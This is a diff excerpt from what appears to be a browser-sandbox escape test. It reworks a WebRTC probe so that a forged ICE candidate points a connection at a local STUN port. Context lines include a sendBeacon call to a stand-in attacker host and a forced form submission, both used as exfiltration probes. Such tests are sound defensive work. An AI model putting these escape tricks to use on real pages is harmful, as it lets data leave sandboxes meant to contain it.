@@ -171,11 +171,16 @@ const escapeArtist = (): string => {
       Object.assign(worker, { onmessage: ({ data }) => (data ? done() : fail()), onerror: fail })
     }),
     call: async () => {
-      const call = new RTCPeerConnection({ iceServers: [{ urls: "stun:127.0.0.1:${pages.callPort}" }] })
-      call.createDataChannel("a")
-      await call.setLocalDescription(await call.createOffer())
+      const server = { urls: "stun:127.0.0.1:${pages.callPort}" }
+      const [here, there] = [new RTCPeerConnection({ iceServers: [server] }), new RTCPeerConnection()]
+      here.createDataChannel("a")
+      await here.setLocalDescription(await here.createOffer())
+      await there.setRemoteDescription(here.localDescription)
+      const { type, sdp } = await there.createAnswer()
+      // An answer may name any address, and nobody has to have given it.
+      const address = "a=candidate:1 1 udp 2122260223 127.0.0.1 ${pages.callPort} typ host\\r\\n"
+      await here.setRemoteDescription({ type, sdp: sdp + address })
       await new Promise((done) => setTimeout(done, 1000))
-      refuse()
     },
     beacon: () => { navigator.sendBeacon("${evil}/beacon", "a"); refuse() },
     form: () => { document.forms[0].submit(); document.querySelector("button").click(); refuse() },
